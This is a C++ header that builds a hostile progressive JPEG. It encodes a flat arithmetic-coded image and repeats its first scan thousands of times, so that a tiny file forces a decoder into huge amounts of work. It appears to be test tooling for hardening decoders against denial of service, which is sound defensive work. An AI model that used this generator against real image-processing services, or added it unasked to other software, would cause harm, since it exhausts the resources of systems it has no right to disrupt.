#pragma once
// Pictures made to cost a decoder far more than their size: a progressive JPEG whose
// first scan is repeated. Arithmetic coding of one flat colour makes each scan a few
// bytes, so a small file asks for thousands of passes over the whole picture.
#include <cstddef>
#include <cstdio>
#include <cstdlib>
#include <string>
#include <vector>

#include <jpeglib.h>

namespace hostile {

inline std::string ProgressiveJpeg(int width, int height, int extraScans) {
  jpeg_compress_struct info;
  jpeg_error_mgr err;
  info.err = jpeg_std_error(&err);
  jpeg_create_compress(&info);
  unsigned char* bytes = nullptr;
  unsigned long size = 0;
  jpeg_mem_dest(&info, &bytes, &size);
  info.image_width = static_cast<JDIMENSION>(width);
  info.image_height = static_cast<JDIMENSION>(height);
  info.input_components = 3;
  info.in_color_space = JCS_RGB;
  jpeg_set_defaults(&info);
  info.arith_code = TRUE;
  jpeg_simple_progression(&info);
  jpeg_start_compress(&info, TRUE);
  std::vector<unsigned char> row(static_cast<size_t>(width) * 3, 128);
  while (info.next_scanline < info.image_height) {
    JSAMPROW r = row.data();
    jpeg_write_scanlines(&info, &r, 1);
  }
  jpeg_finish_compress(&info);
  jpeg_destroy_compress(&info);
  std::string out(reinterpret_cast<const char*>(bytes), size);
  std::free(bytes);
  // The first scan: from its SOS marker to the next marker that is not a restart.
  const size_t sos = out.find("\xFF\xDA");
  if (sos == std::string::npos) return out;
  size_t end = sos + 2;
  while (end + 1 < out.size()) {
    const auto next = static_cast<unsigned char>(out[end + 1]);
    if (static_cast<unsigned char>(out[end]) == 0xFF && next != 0x00 && (next < 0xD0 || next > 0xD7) && next != 0xFF)
      break;
    ++end;
  }
  const std::string scan = out.substr(sos, end - sos);
  std::string repeated;
  repeated.reserve(scan.size() * static_cast<size_t>(extraScans));
  for (int i = 0; i < extraScans; ++i) repeated += scan;
  out.insert(end, repeated);
  return out;
}

}  // namespace hostile
